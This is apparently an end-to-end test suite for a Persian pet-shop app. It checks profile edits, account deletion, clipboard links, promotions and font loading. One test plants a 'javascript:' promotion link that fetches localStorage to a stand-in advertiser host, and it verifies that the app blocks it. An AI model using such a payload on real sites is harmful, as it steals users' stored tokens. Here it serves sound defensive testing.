import assert from 'node:assert/strict';
import { after, test } from 'node:test';

import { closeBrowser, closeTab, goBack, see, signUp, startJourney, tap, texts } from './harness';

after(closeBrowser);

const DEMO = { first: 'سارا', last: 'رضایی', phone: '09121234567' };

test('settings: a new name greets at once, address and offers change, and deletion ends at the sign-up form', async () => {
  const journey = await startJourney();
  try {
    const { page, server } = journey;
    await signUp(journey, DEMO);
    // A function, so each check looks the account up afresh; after the deletion the same call
    // gives undefined.
    const account = () => server.store.accounts.byPhone(DEMO.phone);

    await page.getByLabel('تنظیمات', { exact: true }).click();
    await see(page, 'دربارهٔ زاروین، قوانین و تماس');
    await page.getByTestId('settings_profile').click();
    await see(page, 'ویرایش نام');
    // fill replaces the old first name, and the store check below expects it without the spaces.
    // The last name is left alone, so the full name shown afterwards joins the new first name to
    // the old last name.
    await page.getByTestId('name_first').fill('  مینا ');
    await page.getByTestId('name_save').click();
    await see(page, 'نام شما ذخیره شد.');
    await see(page, 'مینا رضایی');
    assert.equal(account()?.firstName, 'مینا');

    await goBack(page);
    await see(page, 'سلام مینا 👋');

    await page.getByLabel('تنظیمات', { exact: true }).click();
    await page.getByTestId('settings_address').click();
    await page.getByTestId('address_field').fill('تهران، خیابان ولیعصر، پلاک ۱۲');
    await page.getByTestId('address_save').click();
    await see(page, 'تهران، خیابان ولیعصر، پلاک ۱۲');
    assert.equal(account()?.address, 'تهران، خیابان ولیعصر، پلاک ۱۲');

    const marketing = page.getByRole('switch', { name: 'دریافت تخفیف و پیشنهاد ویژه' });
    // Read before the click, so the test checks that the consent flips and does not depend on its
    // starting value.
    const before = account()?.marketing;
    await marketing.click();
    // The click does not wait for the server, so the store is polled: at most 50 tries of 100 ms,
    // about 5 seconds. If nothing changes the loop just ends, and the assertion after it fails.
    for (let i = 0; i < 50 && account()?.marketing === before; i++) await page.waitForTimeout(100);
    assert.equal(account()?.marketing, !before, 'the consent changed on the server');

    await page.getByTestId('settings_about').click();
    await see(page, 'تماس با سازندهٔ برنامه (برای مشکل فنی)');
    await goBack(page);

    await tap(page, 'حذف حساب من');
    await see(page, 'حساب و اطلاعات شما حذف میشود و این گوشی از حساب خارج میشود. مطمئن هستید؟');
    await page.getByTestId('delete_confirm').click();
    await see(page, texts.deletedNotice);
    await see(page, texts.getCode);
    assert.equal(account(), undefined, 'the account is gone');
    // The newest deletion is the last entry, and it must name the user as the one who asked for
    // it.
    assert.equal(server.store.accounts.deleted().at(-1)?.by, 'user');
  } finally {
    await journey.close();
  }
});

test("a short link on the clipboard opens that seller's shop on the linked product", async () => {
  const journey = await startJourney();
  try {
    const { page, server } = journey;
    // Granted for this server's origin before the page opens: writing is for the test's own copy
    // below, reading is for the app.
    await page.context().grantPermissions(['clipboard-read', 'clipboard-write'], { origin: server.url });
    await page.goto(server.url + '/');
    // Copied before the app is opened: the home screen finds it when it starts.
    const link = `https://${new URL(server.url).hostname}/a/mehr1404`;
    // The function runs in the browser and cannot see the test's variables, so the link is passed
    // as an argument. It sits inside a sentence, so the app has to pick it out of the surrounding
    // text.
    await page.evaluate((text) => navigator.clipboard.writeText('ببین چه تخفیفی: ' + text), link);
    // Signing up loads the root address again, so the app starts anew with the link already on the
    // clipboard.
    await signUp(journey, DEMO);
    await page.getByTestId('product_add').waitFor({ timeout: 15_000 });
    await see(page, 'غذای خشک گربه بالغ رویال');
  } finally {
    await journey.close();
  }
});

test('a promotion whose tap answers with a script link opens nothing and says so', async () => {
  const journey = await startJourney();
  try {
    const { page, server } = journey;
    await signUp(journey, { first: 'نگار', last: 'محمدی', phone: '09351112233' });
    // The script would mark the page and hand the token to the advertiser, were it ever evaluated.
    assert.ok(
      server.store.promos.relink(
        9,
        "javascript:window.__promoRan=true;fetch('https://asoodeh-pet.example/?t='+JSON.stringify(localStorage))",
      ),
    );
    const leaked: string[] = [];
    await page.context().route('https://asoodeh-pet.example/**', (route) => {
      leaked.push(route.request().url());
      return route.fulfill({ body: 'ok' });
    });
    // Whatever the app asks the browser to open is noted (the audit opens blank pages of its own).
    await page.evaluate(() => {
      const asked: string[] = [];
      const open = window.open.bind(window);
      Object.assign(window, { __asked: asked });
      window.open = (url, ...rest) => {
        asked.push(String(url));
        return open(url, ...rest);
      };
    });

    await page.getByTestId('promo_9').scrollIntoViewIfNeeded();
    await page.getByTestId('promo_9').click();
    await see(page, 'لینک باز نشد.');
    assert.deepEqual(
      server.store.promos.clicks().map((click) => click.promoId),
      [9],
    );
    assert.deepEqual(await page.evaluate(() => (window as { __asked?: string[] }).__asked), []);
    assert.equal(await page.evaluate(() => (window as { __promoRan?: boolean }).__promoRan), undefined);
    assert.deepEqual(leaked, []);
  } finally {
    await journey.close();
  }
});

test('the clinic section opens the clinic shop, and a promotion reports its tap before opening', async () => {
  const journey = await startJourney();
  try {
    const { page, server } = journey;
    await signUp(journey, { first: 'نگار', last: 'محمدی', phone: '09351112233' });

    // The promotion opens outside the app: here, a new browser tab, answered without leaving the machine.
    await page.context().route('https://asoodeh-pet.example/**', (route) => route.fulfill({ body: 'ok' }));
    await page.getByTestId('promo_9').scrollIntoViewIfNeeded();
    await see(page, 'بیمه درمان سگ و گربه، ماهی ۱۹۰ هزار تومان');
    // Listening starts before the click and is awaited after it; a tab that opened in between
    // would otherwise be missed.
    const popup = page.context().waitForEvent('page');
    await page.getByTestId('promo_9').click();
    const opened = await popup;
    // A new tab can still be blank when its event arrives, so the address is checked only once it
    // has loaded.
    await opened.waitForLoadState();
    assert.equal(opened.url(), 'https://asoodeh-pet.example/plans');
    await closeTab(opened);
    // Comparing the whole list also proves that one tap is recorded once and under no other
    // promotion.
    assert.deepEqual(
      server.store.promos.clicks().map((click) => click.promoId),
      [9],
    );

    await page.getByTestId('open_clinic').click();
    await see(page, 'ارتباط با کلینیک');
    await see(page, 'نشانی (برای کپی بزنید)');
    await page.getByTestId('c_shop').click();
    // Looked for inside the shop's header, because the same name may stand elsewhere on the page.
    await page.getByTestId('shop_header').getByText('زاروین', { exact: true }).waitFor();
    await see(page, '🛍 همه');
  } finally {
    await journey.close();
  }
});

test('every font file downloads once, however many screens and icons the way to the home draws', async () => {
  const journey = await startJourney();
  try {
    const { page } = journey;
    const fontRequests: string[] = [];
    page.on('request', (request) => {
      if (/\.ttf(\?|$)/.test(request.url())) fontRequests.push(new URL(request.url()).pathname);
    });
    await signUp(journey, DEMO);
    // The home's own icons (the settings button) are drawn: their font was asked for by now.
    await page.getByLabel('تنظیمات', { exact: true }).waitFor();
    await page.waitForLoadState('networkidle');
    const files = new Set(fontRequests);
    assert.ok(
      [...files].some((file) => file.includes('MaterialCommunityIcons')),
      'the icons’ font was asked for',
    );
    assert.equal(files.size, 7, 'six text fonts and the icons’ font');
    assert.deepEqual(fontRequests.length, files.size, `each once: ${fontRequests.join(', ')}`);
  } finally {
    await journey.close();
  }
});
